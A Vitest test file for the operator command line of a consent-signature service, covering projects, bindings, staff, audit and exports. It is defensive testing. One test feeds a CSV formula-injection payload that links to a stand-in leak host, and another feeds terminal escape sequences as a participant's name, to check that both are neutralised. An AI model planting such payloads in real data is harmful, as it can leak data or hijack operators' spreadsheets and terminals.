import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { existsSync, mkdtempSync, readFileSync, statSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { execFile } from 'node:child_process';
import { fileURLToPath } from 'node:url';
import { startTestServer, type TestServer } from '../testing/index';
import { ApiClient } from '../testing/client';
import { pngDataUrl } from '../testing/images';
import { printed, run, UsageError } from './cli';
import { OperatorError } from '../ops';
import { describeDatabase, isPostgresUrl } from '../db/connect';
import { seedSignedProject } from '../testing/bulk';
import { runAdminProgram } from '../testing/admin-program';
import { auditTrail } from '../audit';

let s: TestServer;
let dir: string;
beforeAll(async () => {
  s = await startTestServer();
  dir = mkdtempSync(join(tmpdir(), 'vlth-cli-'));
});
afterAll(async () => {
  await s?.close();
});

const admin = (...argv: string[]) => run(s.ctx, argv);

describe('operator command line', () => {
  it('adds and edits a project with its agreement from a file', async () => {
    const file = join(dir, 'terms.html');
    writeFileSync(file, '<p>First terms</p>');
    const added = await admin('project', 'add', 'CLI-1', 'Command', 'line', 'project', '--content', file);
    expect(added.json).toMatchObject({ project_no: 'CLI-1', name: 'Command line project' });
    expect(added.text).toContain('CLI-1');
    writeFileSync(file, '<p>Second terms</p>');
    const edited = await admin('project', 'edit', 'CLI-1', '--name', 'Renamed', '--content', file);
    expect(edited.json).toMatchObject({ name: 'Renamed' });
    const [row] = await s.ctx.db.selectFrom('projects').select('content').where('project_no', '=', 'CLI-1').execute();
    expect(row.content).toBe('<p>Second terms</p>');
    await expect(admin('project', 'add', 'CLI-1', 'Again')).rejects.toBeInstanceOf(OperatorError);
  });

  it('binds every user of an account, or one user by id, with a status', async () => {
    await s.addAccount('13400000001', 'secret-pass-1', 'Parent');
    const child = await s.addUser('13400000001', 'Child');
    await admin('project', 'add', 'CLI-2', 'Family project');
    const all = await admin('bind', '13400000001', 'CLI-2');
    expect((all.json as unknown[]).length).toBe(2);
    const one = await admin('bind', String(child.id), 'CLI-2', '--status', '2');
    expect(one.json).toEqual([expect.objectContaining({ uid: child.id, status: 2 })]);
    await expect(admin('bind', '13400000001', 'CLI-2', '--status', '5')).rejects.toBeInstanceOf(UsageError);
    await expect(admin('bind', 'nobody', 'CLI-2')).rejects.toBeInstanceOf(OperatorError);
  });

  it('issues a QR request: the JSON text, a terminal code and a PNG file', async () => {
    const u = await s.addAccount('13400000002', 'secret-pass-1', 'Scanner');
    const out = join(dir, 'code.png');
    const r = await admin('qr', String(u.id), '2010', '--out', out);
    const payload = r.json as { uid: number; type: number; qr_id: number };
    expect(payload).toMatchObject({ uid: u.id, type: 2010 });
    expect(r.text.split('\n')[0]).toBe(JSON.stringify({ uid: u.id, type: 2010, qr_id: payload.qr_id }));
    expect(existsSync(out)).toBe(true);
    expect(readFileSync(out).subarray(1, 4).toString()).toBe('PNG');
    await expect(admin('qr', String(u.id), '1020')).rejects.toBeInstanceOf(OperatorError);
  });

  it('says that an authorisation request bound the participant to its project', async () => {
    const u = await s.addAccount('13400000003', 'secret-pass-1', 'Newcomer');
    await admin('project', 'add', 'CLI-3', 'Scanned project');
    const first = await admin('qr', String(u.id), '1020', 'CLI-3', '--out', join(dir, 'auth.png'));
    expect(first.text).toContain(`User ${u.id} bound to CLI-3 as pending`);
    expect(first.text.split('\n')[0]).toBe(JSON.stringify({ uid: u.id, type: 1020, qr_id: (first.json as { qr_id: number }).qr_id }));
    const again = await admin('qr', String(u.id), '1020', 'CLI-3', '--out', join(dir, 'auth2.png'));
    expect(again.text).toContain('is pending');
  });

  it('lists the outbox and the signatures received', async () => {
    const api = new ApiClient(s.url);
    await api.post('/api/user/sms', { mobile: '13400000077' });
    const box = await admin('outbox', '13400000077');
    expect(box.json).toEqual([expect.objectContaining({ to: '13400000077', channel: 'sms' })]);
    expect(box.text).toContain('13400000077');
    expect((await admin('signatures')).text).toBe('(no signatures)');
  });

  it('seeds a demo that one can sign in with', async () => {
    const r = await admin('demo');
    const demo = r.json as { account: string; password: string; users: Array<{ id: number }>; projects: unknown[] };
    expect(demo.users).toHaveLength(2);
    expect(demo.projects.length).toBeGreaterThanOrEqual(3);
    expect(r.text).toContain(demo.password);
    const api = new ApiClient(s.url);
    const check = await api.post('/api/auth/account/check', { username: demo.account, password: demo.password });
    expect(check.data.count).toBe(2);
    expect((await api.login(demo.account, demo.password, demo.users[1].id)).code).toBe(200);
  });

  it('gives an account a new password and ends the sign-ins made with the old one', async () => {
    await s.addAccount('13400000099', 'secret-pass-1', 'Reset');
    const api = new ApiClient(s.url);
    await api.login('13400000099', 'secret-pass-1');
    const r = await admin('account', 'password', '13400000099');
    const { password } = r.json as { password: string };
    expect((await api.get('/api/authed')).code).toBe(401);
    expect((await new ApiClient(s.url).login('13400000099', 'secret-pass-1')).code).toBe(400);
    expect((await new ApiClient(s.url).login('13400000099', password)).code).toBe(200);
  });

  it('refuses unknown verbs with a hint', async () => {
    await expect(admin('frobnicate')).rejects.toThrow(/help/);
    await expect(admin('projetc', 'list')).rejects.toThrow(/did you mean "project"/);
    await expect(admin('project', 'remove', 'P')).rejects.toThrow(/usage: project add .*\| project members/);
  });

  it.each([
    ['a misspelt option', ['bind', '13400000001', 'CLI-2', '--stauts', '1'], /"bind" has no option --stauts \(did you mean --status\?\)/],
    ['an option of another command', ['project', 'list', '--photos'], /"project list" has no option --photos; it takes no options/],
    ['an option without its value', ['bind', '13400000001', 'CLI-2', '--status'], /--status needs a value/],
    ['a value for a switch', ['project', 'add', 'CLI-9', 'Name', '--photos=yes'], /--photos takes no value/],
    ['a short option nobody defined', ['users', '-a'], /"users" has no option -a/],
  ])('refuses %s and changes nothing', async (_label, argv, message) => {
    const before = await s.ctx.db.selectFrom('audit_log').select((eb) => eb.fn.countAll<number>().as('n')).executeTakeFirstOrThrow();
    await expect(admin(...argv)).rejects.toThrow(message);
    await expect(admin(...argv)).rejects.toBeInstanceOf(UsageError);
    const after = await s.ctx.db.selectFrom('audit_log').select((eb) => eb.fn.countAll<number>().as('n')).executeTakeFirstOrThrow();
    expect(Number(after.n)).toBe(Number(before.n));
    expect(await s.ctx.db.selectFrom('projects').select('id').where('project_no', '=', 'CLI-9').executeTakeFirst()).toBeUndefined();
  });

  it.each([
    ['account', 'add', 'operator'],
    ['account', 'add', '1234567'],
    ['account', 'add', '+86 138 0013 8000'],
    ['users', 'somebody'],
    ['bind', 'somebody', 'CLI-2'],
    ['account', 'password', 'name@nowhere'],
  ].map((argv) => [argv.join(' '), argv]))('refuses an account name that is neither a mobile number nor an e-mail address: %s', async (_label, argv) => {
    await expect(admin(...argv)).rejects.toThrow(/is neither a mobile number nor an e-mail address/);
  });

  it('accepts a mobile number of another country with its country, and e-mail addresses in any case', async () => {
    expect((await admin('account', 'add', '4915112345678', '--country', '49')).json).toMatchObject({ account: '4915112345678' });
    expect((await admin('account', 'add', 'Mixed.Case@Example.org')).json).toMatchObject({ account: 'mixed.case@example.org' });
    expect((await admin('users', 'MIXED.CASE@example.org')).json).toEqual([expect.objectContaining({ account: 'mixed.case@example.org' })]);
  });
});

describe('project members and unbinding', () => {
  it('lists who is bound and who has not signed; unbinding removes the entry and keeps the signature on record', async () => {
    const signer = await s.addAccount('13400000201', 'secret-pass-1', 'Signer');
    const waiting = await s.addAccount('13400000202', 'secret-pass-1', 'Waiting');
    await admin('project', 'add', 'CLI-M', 'Members');
    await admin('bind', String(signer.id), 'CLI-M');
    await admin('bind', String(waiting.id), 'CLI-M');
    const api = new ApiClient(s.url);
    await api.login('13400000201', 'secret-pass-1');
    const [entry] = (await api.post('/api/user/project/list', { uid: signer.id, status: 0 })).data.list;
    expect((await api.post('/api/user/sign/save', { id: entry.id, uid: signer.id, signImg: pngDataUrl(), signType: 'sign_auth' })).code).toBe(200);

    const members = await admin('project', 'members', 'CLI-M');
    // the newest entry first
    expect((members.json as { members: unknown[] }).members).toEqual([
      expect.objectContaining({ uid: waiting.id, name: 'Waiting', status: 0, status_name: 'pending', signatures: 0, last_signed: null }),
      expect.objectContaining({ uid: signer.id, name: 'Signer', account: '13400000201', status: 1, status_name: 'authorised', signatures: 1, last_signed: expect.any(String) }),
    ]);
    expect(members.text).toMatch(new RegExp(`2 bound to CLI-M, 1 not signed: ${waiting.id}$`));
    const unsigned = await admin('project', 'members', 'CLI-M', '--unsigned');
    expect((unsigned.json as { members: Array<{ uid: number }> }).members.map((m) => m.uid)).toEqual([waiting.id]);

    const removed = await admin('unbind', '13400000201', 'CLI-M');
    expect(removed.json).toEqual([{ uid: signer.id, name: 'Signer', project_no: 'CLI-M', status: 1 }]);
    expect((await api.post('/api/user/project/list', { uid: signer.id })).data.list).toEqual([]);
    expect((await admin('project', 'members', 'CLI-M')).json).toMatchObject({ members: [expect.objectContaining({ uid: waiting.id })] });
    const [kept] = (await admin('signatures', 'CLI-M')).json as Array<{ uid: number; projects: unknown[] }>;
    expect(kept).toMatchObject({ uid: signer.id, projects: [expect.objectContaining({ project_no: 'CLI-M', current: true })] });
    await expect(admin('unbind', '13400000201', 'CLI-M')).rejects.toThrow(/is not bound to CLI-M/);
    // joining again starts a fresh entry, waiting for a new consent
    expect((await api.post('/api/user/project/bind', { uid: signer.id, project_no: 'CLI-M' })).data).toMatchObject({ status: 0 });
  });
});

describe('operator command line as a program', () => {
  const cli = fileURLToPath(new URL('./cli.ts', import.meta.url));
  const tsx = fileURLToPath(new URL('../../node_modules/.bin/tsx', import.meta.url));
  /** Runs the command line as the operator does; each start compiles the service anew, seconds on a busy machine. */
  function exec(argv: string[], env: Record<string, string> = {}): Promise<{ status: number | null; stdout: string; stderr: string }> {
    return new Promise((done) => {
      const options = { env: { ...process.env, DATABASE_URL: '', DATA_DIR: join(dir, 'prog'), ...env }, encoding: 'utf8' as const };
      const child = execFile(tsx, [cli, ...argv], options, (_error, stdout, stderr) => done({ status: child.exitCode, stdout, stderr }));
    });
  }

  it.each([
    ['a bad setting', ['users'], { PORT: 'eighty' }, /PORT/],
    ['a user id that is not a number', ['qrs', 'abc'], {}, /UID/],
    ['a missing argument', ['bind', 'someone'], {}, /usage: bind/],
    ['an unknown request type', ['qr', '1', '1234'], {}, /1010 .*1020 .*2010/],
    ['a misspelt option', ['bind', '1', 'P', '--stauts', '1'], {}, /--stauts .*did you mean --status/],
    ['a staff role that is none', ['staff', 'add', 'a.b@example.org', '--role', 'boss'], {}, /the role is one of viewer, coordinator, admin/],
    ['a staff member named by no address', ['staff', 'remove', 'anna'], {}, /"anna" is no e-mail address/],
  ])('reports %s in one line and exits non-zero, with one JSON document under --json', async (_label, argv, env, message) => {
    // both at once: two program starts one after the other can outlast the test on a busy machine
    const [text, json] = await Promise.all([exec(argv, env), exec([...argv, '--json'], env)]);
    expect(text.status).not.toBe(0);
    expect(text.stderr.trim()).toMatch(message);
    expect(text.stderr.trim().split('\n')).toHaveLength(1);
    expect(text.stderr).not.toMatch(/\n\s+at /);
    expect(json.status).not.toBe(0);
    expect(JSON.parse(json.stdout)).toEqual({ error: expect.stringMatching(message) });
    // the command line is checked before any database is opened or created
    expect(existsSync(join(dir, 'prog', 'vocalith.sqlite'))).toBe(false);
  });

  it('says in plain words what the service refused, and exits non-zero', async () => {
    expect((await exec(['project', 'add', 'REF-1', 'Refusals'])).status).toBe(0);
    const r = await exec(['staff', 'remove', 'nobody@example.org']);
    expect([r.status, r.stderr.split('\n').slice(-2)[0]]).toEqual([2, 'There is no staff member nobody@example.org']);
  });

  it('reads no database it would have to create, and says where it looked; a command that adds data makes one', async () => {
    const empty = join(dir, 'nowhere');
    const env = { DATA_DIR: empty };
    const [text, json] = await Promise.all([exec(['users'], env), exec(['signatures', '--json'], env)]);
    expect(text.status).toBe(2);
    expect(text.stderr.trim()).toBe(
      `no Vocalith database at SQLite ${join(empty, 'vocalith.sqlite')}: set DATA_DIR or DATABASE_URL as the service has them (only "project add", "account add", "staff add" and "demo" start a new one)`,
    );
    expect(JSON.parse(json.stdout)).toEqual({ error: expect.stringMatching(/^no Vocalith database at SQLite /) });
    expect(existsSync(join(empty, 'vocalith.sqlite'))).toBe(false);
    expect((await exec(['project', 'add', 'NEW-1', 'First project'], env)).status).toBe(0);
    expect(JSON.parse((await exec(['project', 'list', '--json'], env)).stdout)).toEqual([expect.objectContaining({ project_no: 'NEW-1' })]);
    const url = process.env.DATABASE_URL ?? '';
    if (!isPostgresUrl(url)) return;
    // on PostgreSQL: a schema the service never used
    const elsewhere = new URL(url);
    elsewhere.searchParams.set('options', '-c search_path=t_never_used');
    const pg = await exec(['users'], { DATABASE_URL: elsewhere.toString() });
    expect([pg.status, pg.stderr]).toEqual([2, expect.stringMatching(/^no Vocalith database at PostgreSQL .* \(schema t_never_used\)/)]);
  });

  it('says which database it opened, on stderr, without a password', async () => {
    expect((await exec(['project', 'add', 'SAY-1', 'Said'])).status).toBe(0);
    const sqlite = await exec(['users', '--json']);
    expect(sqlite.status).toBe(0);
    expect(sqlite.stderr).toBe(`Database: SQLite ${join(dir, 'prog', 'vocalith.sqlite')}\n`);
    expect(JSON.parse(sqlite.stdout)).toEqual([]);
    const url = process.env.DATABASE_URL ?? '';
    if (!isPostgresUrl(url)) return;
    // the test server's own schema: the shared database's public schema may hold steps of other versions
    const pg = await exec(['project', 'list'], { DATABASE_URL: s.adminEnv.DATABASE_URL });
    const u = new URL(url);
    expect(pg.stderr).toContain(`Database: PostgreSQL ${u.username}@${u.host}${u.pathname}`);
    expect(pg.stderr).not.toContain(`:${u.password}@`);
  });

  it('names a PostgreSQL database by server, database and schema, never with its password', () => {
    const url = 'postgres://op:s3cr%40t-pw@db.internal:5433/vocalith?options=-c%20search_path%3Dtenant_a';
    expect(describeDatabase({ databaseUrl: url, dataDir: '' })).toBe('PostgreSQL op@db.internal:5433/vocalith (schema tenant_a)');
  });
});

describe('staff on the command line', () => {
  it('adds a member with a one-time link, lists, changes the role, gives a new link and removes them; the trail never holds a link', async () => {
    const added = await admin('staff', 'add', 'Coord.One@Example.org', '--role', 'coordinator');
    const link = (added.json as { link: string }).link;
    expect(link).toMatch(new RegExp(`^${s.url}/console/#/password/[\\w-]{43}$`));
    expect(added.text).toBe(`coord.one@example.org added as coordinator.\nGive them this link to set their password (it opens once, until ${(added.json as { expires_at: string }).expires_at}):\n${link}`);
    expect((await admin('staff', 'list')).text).toMatch(/coord\.one@example\.org\s+coordinator\s+link sent/);
    expect((await admin('staff', 'role', 'coord.one@example.org', 'admin')).text).toBe('coord.one@example.org is admin now. They set up a second factor at their next sign-in.');
    const again = await admin('staff', 'link', 'coord.one@example.org');
    expect((again.json as { link: string }).link).not.toBe(link);
    await expect(admin('staff', 'add', 'coord.one@example.org', '--role', 'viewer')).rejects.toThrow('coord.one@example.org is a staff member already');
    // the member is the only admin: someone else takes the role before they can go
    await expect(admin('staff', 'remove', 'coord.one@example.org')).rejects.toThrow(/last admin/);
    await admin('staff', 'add', 'second.admin@example.org', '--role', 'admin');
    expect((await admin('staff', 'remove', 'coord.one@example.org')).text).toBe('coord.one@example.org removed; their sign-ins have ended.');
    const trail = JSON.stringify(await auditTrail(s.ctx, { limit: 20 }));
    expect(trail).toContain('"action":"staff add"');
    expect(trail).not.toContain(link.split('/').pop());
  });
});

describe('the audit trail on the command line', () => {
  it('is read by project, by whose action and by time', async () => {
    const u = await s.addAccount('13400000301', 'secret-pass-1', 'Audited');
    await admin('project', 'add', 'CLI-A', 'Audited');
    const before = new Date(s.ctx.now() - 60_000).toISOString().slice(0, 16).replace('T', ' ');
    await admin('bind', String(u.id), 'CLI-A');
    const actions = async (...argv: string[]) => ((await admin('audit', ...argv)).json as Array<{ action: string }>).map((e) => e.action);
    expect(await actions('--project', 'CLI-A')).toEqual(['project add', 'bind']);
    const [{ actor }] = (await admin('audit', '--project', 'CLI-A')).json as Array<{ actor: string }>;
    expect(await actions('--project', 'CLI-A', '--by', actor, '--from', `${before}Z`)).toEqual(['project add', 'bind']);
    expect(await actions('--project', 'CLI-A', '--by', 'somebody-else')).toEqual([]);
    await expect(admin('audit', '--from', 'yesterday')).rejects.toBeInstanceOf(UsageError);
  });
});

describe('consent records on the command line', () => {
  /** A participant who signed project `no` through the service; answers the user and the entry. */
  async function signed(account: string, name: string, no: string) {
    const u = await s.addAccount(account, 'secret-pass-1', name);
    await s.bind(u.id, no, 0);
    const api = new ApiClient(s.url);
    await api.login(account, 'secret-pass-1');
    const [entry] = (await api.post('/api/user/project/list', { uid: u.id, status: 0 })).data.list;
    expect((await api.post('/api/user/sign/save', { id: entry.id, uid: u.id, signImg: pngDataUrl(), signType: 'sign_auth' })).code).toBe(200);
    return { u, api, entry };
  }

  it('says that new terms are a new version, shows the versions, and asks for consent again when told', async () => {
    const file = join(dir, 'v.html');
    writeFileSync(file, '<p>Version one</p>');
    await admin('project', 'add', 'CON-1', 'Consent project', '--content', file);
    const { u } = await signed('13400000101', 'Signer One', 'CON-1');

    writeFileSync(file, '<p>Version two</p>');
    const edit = await admin('project', 'edit', 'CON-1', '--content', file);
    expect(edit.text).toContain('new terms in force as version 2');
    expect(edit.text).toContain('Signatures given stand for the versions they covered');
    expect((await admin('project', 'edit', 'CON-1', '--content', file)).text).toContain('terms unchanged, version 2');

    const show = await admin('project', 'show', 'CON-1');
    expect(show.text).toContain('<p>Version two</p>');
    expect(show.text).toMatch(/Terms in force: version 2/);
    expect(show.json).toMatchObject({ version: 2, versions: [{ version: 1, signatures: 1 }, { version: 2, signatures: 0 }] });

    writeFileSync(file, '<p>Version three</p>');
    const again = await admin('project', 'edit', 'CON-1', '--content', file, '--reconsent', '--yes');
    expect(again.text).toContain('1 authorised entry moved back to pending, to sign version 3');
    expect(await s.ctx.db.selectFrom('bindings').select('status').where('user_id', '=', u.id).executeTakeFirst()).toEqual({ status: 0 });
    // the operator who asks who has not signed yet finds them among those still to sign, their earlier signature beside
    const members = await admin('project', 'members', 'CON-1');
    expect(members.text).toMatch(new RegExp(`1 bound to CON-1, 1 not signed: ${u.id}$`));
    expect((members.json as { members: unknown[] }).members).toEqual([expect.objectContaining({ uid: u.id, status_name: 'pending', signatures: 1 })]);
    const unsigned = await admin('project', 'members', 'CON-1', '--unsigned');
    expect((unsigned.json as { members: Array<{ uid: number }> }).members.map((m) => m.uid)).toEqual([u.id]);
    // the participant whose consent is asked for again finds it in the audit trail
    const trail = await s.ctx.db.selectFrom('audit_log').select('action').where('user_id', '=', u.id).execute();
    expect(trail.map((e) => e.action)).toContain('project edit');
    await expect(admin('project', 'edit', 'CON-1', '--reconsent')).rejects.toBeInstanceOf(UsageError);
  });

  it('lists who signed which version, with withdrawals, as text and CSV, and writes one PDF per signature', async () => {
    await admin('project', 'add', 'CON-2', '朗读项目');
    const one = await signed('13400000102', '张三', 'CON-2');
    await signed('13400000103', 'Li, "Four"', 'CON-2');
    expect((await one.api.post('/api/user/sign/withdraw', { uid: one.u.id, id: one.entry.id })).code).toBe(200);

    const listed = await admin('signatures', 'CON-2');
    expect(listed.text).toMatch(/张三[\s\S]*CON-2 \(version 1, sha256 [0-9a-f]{12}…, withdrawn \d{4}-/);

    const csv = (await admin('signatures', 'CON-2', '--csv')).text.split('\n');
    expect(csv[0]).toBe('signature_id,uid,signer,type,source,signed_at,project_no,version,content_sha256,withdrawn_at,withdrawn_via,image');
    expect(csv).toHaveLength(3);
    expect(csv[1]).toMatch(/^\d+,\d+,张三,sign_auth,,\d{4}-[^,]+,CON-2,1,[0-9a-f]{64},\d{4}-[^,]+,app,\/files\//);
    expect(csv[2]).toContain(',"Li, ""Four""",');

    const out = join(dir, 'copies');
    const written = await admin('signatures', 'CON-2', '--pdf', out);
    const files = (written.json as { files: string[] }).files;
    expect(files).toHaveLength(2);
    expect(readFileSync(files[0]).subarray(0, 5).toString()).toBe('%PDF-');
    expect([out, ...files].map((f) => statSync(f).mode & 0o777)).toEqual([0o700, 0o600, 0o600]);
    // each reading or export of the signed records is on record, one entry naming the project
    const exported = await s.ctx.db.selectFrom('audit_log').select(['user_id', 'detail']).where('action', '=', 'signatures').orderBy('id').execute();
    expect(exported.slice(-3).map((e) => [e.user_id, JSON.parse(e.detail)])).toEqual([
      [null, { words: ['CON-2'] }],
      [null, { words: ['CON-2'], options: { csv: true } }],
      [null, { words: ['CON-2'], options: { pdf: out } }],
    ]);
    await expect(admin('signatures', '--csv')).rejects.toBeInstanceOf(UsageError);
  });

  it('writes CSV that no spreadsheet reads as a formula, whether it splits at commas, semicolons or tabs', async () => {
    await admin('project', 'add', 'CON-3', 'Formula project');
    await signed('13400000104', 'Eve;=HYPERLINK("https://x.example/?leak","open")', 'CON-3');
    await signed('13400000105', '=1+1;@SUM(A1)', 'CON-3');
    const rows = (await admin('signatures', 'CON-3', '--csv')).text.split('\n').slice(1);
    expect(rows).toHaveLength(2);
    for (const separator of [',', ';', '\t']) {
      for (const cell of rows.flatMap((row) => cellsOf(row, separator))) expect(cell, `split at ${JSON.stringify(separator)}`).not.toMatch(/^[=+\-@]/);
    }
  });

  it('shows on the terminal what participants typed as text, never as the terminal\u2019s commands; its own QR code keeps its colours', async () => {
    await admin('project', 'add', 'CON-4', 'Terminal project');
    const { u } = await signed('13400000106', 'Eve', 'CON-4');
    // a name kept from before names were checked, or typed so by an operator: it erases the line and retitles the window
    const name = 'Eve\u001b[2K\r\u001b]0;owned\u0007';
    await s.ctx.db.updateTable('users').set({ name }).where('id', '=', u.id).execute();
    await s.ctx.db.updateTable('signatures').set({ signer_name: name, source: 'app\u009b2J' }).where('user_id', '=', u.id).execute();
    for (const argv of [['users', '13400000106'], ['signatures', 'CON-4'], ['project', 'members', 'CON-4'], ['bind', String(u.id), 'CON-4', '--status', '1']]) {
      const shown = printed(await admin(...argv), false);
      // eslint-disable-next-line no-control-regex -- no control character may reach the terminal
      expect(shown, argv.join(' ')).not.toMatch(/[\u0000-\u0008\u000b-\u001f\u007f-\u009f]/);
      expect(shown, argv.join(' ')).toContain('Eve\\x1b[2K\\x0d\\x1b]0;owned\\x07');
    }
    const qr = printed(await admin('qr', String(u.id), '2010', '--out', join(dir, 'colours.png')), false);
    expect(qr).toMatch(/^\{"uid":\d+,"type":2010,"qr_id":\d+\}\n/);
    // eslint-disable-next-line no-control-regex -- the QR drawing is made of the terminal's colour codes
    expect(qr).toMatch(/\u001b\[47m/);
  });
});

/** The cells of one CSV line as a spreadsheet reads them when it splits at `separator`, quotes honoured. */
function cellsOf(row: string, separator: string): string[] {
  const cells: string[] = [];
  let cell = '';
  let quoted = false;
  for (let i = 0; i < row.length; i++) {
    const c = row[i];
    if (quoted && c === '"' && row[i + 1] === '"') {
      cell += '"';
      i += 1;
    } else if (c === '"' && (quoted || cell === '')) quoted = !quoted;
    else if (!quoted && c === separator) {
      cells.push(cell);
      cell = '';
    } else cell += c;
  }
  return [...cells, cell];
}

describe('long listings, as the operator runs them', () => {
  it('lists the thousands of a project row by row, as a table, CSV or JSON, and an export is one entry in the audit trail', async () => {
    const { users, signed } = await seedSignedProject(s.ctx, 'BULK-1', 3000);
    const trailBefore = await s.ctx.db.selectFrom('audit_log').select('id').execute();
    const program = (...argv: string[]) => runAdminProgram(argv, s.adminEnv);
    const [text, csv, json, unsigned, records] = await Promise.all([
      program('project', 'members', 'BULK-1'),
      program('project', 'members', 'BULK-1', '--csv'),
      program('project', 'members', 'BULK-1', '--json'),
      program('project', 'members', 'BULK-1', '--unsigned', '--json'),
      program('signatures', 'BULK-1', '--csv'),
    ]);
    // a run that failed says why (its error is its JSON document, or on stderr) before its output is read
    for (const run of [text, csv, json, unsigned, records]) expect({ status: run.status, said: run.status ? `${run.stdout}${run.stderr}` : '' }).toEqual({ status: 0, said: '' });
    const lines = text.stdout.trimEnd().split('\n');
    expect(lines[0]).toMatch(/^uid +name +account +status +signatures +last_signed$/);
    // the newest entry first: the last of the list (unsigned, as every other one is)
    const newest = [...users].reverse();
    expect(lines).toHaveLength(3002);
    expect(lines[1]).toMatch(new RegExp(`^${newest[0]} +参与者 2999 +bulk-.*pending +0 +-$`));
    expect(lines[2]).toMatch(new RegExp(`^${newest[1]} +参与者 2998 +bulk-.*authorised +1 +\\d{4}-`));
    expect(lines.at(-1)).toMatch(new RegExp(`^3000 bound to BULK-1, 1500 not signed: ${newest[0]}, ${newest[2]}, .*, … \\(--unsigned lists them\\)$`));
    expect(csv.stdout.trimEnd().split('\n')).toHaveLength(3001);
    expect(csv.stdout.split('\n')[0]).toBe('uid,name,account,status,version,signed_at,withdrawn_at,withdrawn_via,joined_at');
    const doc = JSON.parse(json.stdout) as { project_no: string; members: Array<{ uid: number }> };
    expect(doc.project_no).toBe('BULK-1');
    expect(doc.members.map((m) => m.uid)).toEqual(newest);
    expect((JSON.parse(unsigned.stdout) as typeof doc).members.map((m) => m.uid)).toEqual(newest.filter((u) => !signed.includes(u)));
    const searched = await program('project', 'members', 'BULK-1', '--search', '参与者 299', '--json');
    // 参与者 299 and 参与者 2990 to 2999
    expect((JSON.parse(searched.stdout) as typeof doc).members.map((m) => m.uid)).toEqual(newest.filter((u) => String(users.indexOf(u)).startsWith('299')));
    expect(records.stdout.trimEnd().split('\n')).toHaveLength(1 + signed.length);
    const trailAfter = await s.ctx.db.selectFrom('audit_log').selectAll().where('id', 'not in', [0, ...trailBefore.map((e) => e.id)]).execute();
    expect(trailAfter.map((e) => [e.action, e.user_id])).toEqual([['signatures', null]]);
  }, 120_000);
});
